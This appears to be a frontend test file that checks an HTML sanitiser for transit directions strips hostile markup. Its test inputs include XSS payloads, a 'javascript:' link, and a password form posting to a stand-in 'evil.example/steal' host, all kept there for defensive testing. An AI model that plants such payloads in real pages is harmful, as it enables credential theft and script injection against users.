import { render } from '@testing-library/react';
import { describe, expect, it } from 'vitest';
import { sanitiseServiceHtml, ServiceHtml } from './ServiceHtml';

describe('service HTML', () => {
  it.each([
    ['a style block', 'Turn <b>left</b><style>body{display:none}</style>', 'Turn <b>left</b>'],
    ['a fixed box over the screen', '<div style="position:fixed;inset:0;z-index:9999;background:red">Head north</div>', '<div>Head north</div>'],
    [
      'a form with a password field',
      '<form action="https://evil.example/steal" method="post">Sign in <input type="password" name="p"><button>Go</button></form>',
      'Sign in Go',
    ],
    ['a remote picture', 'Walk<img src="https://evil.example/track.gif" onerror="alert(1)"> on', 'Walk on'],
    ['a link', '<a href="javascript:alert(1)">Park Street</a>', 'Park Street'],
    ['a script', '<script>alert(1)</script><span onclick="alert(1)" class="x">Esplanade</span>', '<span>Esplanade</span>'],
    ['a frame and a vector picture', '<iframe src="https://evil.example"></iframe><svg><image href="https://evil.example/x.png"/></svg>Kalighat', 'Kalighat'],
  ])('keeps only the text of %s', (_, hostile, kept) => {
    expect(sanitiseServiceHtml(hostile)).toBe(kept);
  });

  it('keeps the text markup the services format with, without attributes', () => {
    const html = '<div id="a">Take <strong>Line 1</strong> to <i>Esplanade</i><br><small>4 stops</small> H<sub>2</sub>O<sup>*</sup> <em>now</em></div>';
    expect(sanitiseServiceHtml(html)).toBe('<div>Take <strong>Line 1</strong> to <i>Esplanade</i><br><small>4 stops</small> H<sub>2</sub>O<sup>*</sup> <em>now</em></div>');
  });

  it('draws no hostile element into the page', () => {
    const { container } = render(<ServiceHtml className="dir-instruction" html={'<style>*{color:red}</style><img src="https://evil.example/x.gif"><b>Turn right</b>'} />);
    expect(container.querySelector('style, img')).toBeNull();
    expect(container.querySelector('.dir-instruction')?.innerHTML).toBe('<b>Turn right</b>');
  });
});
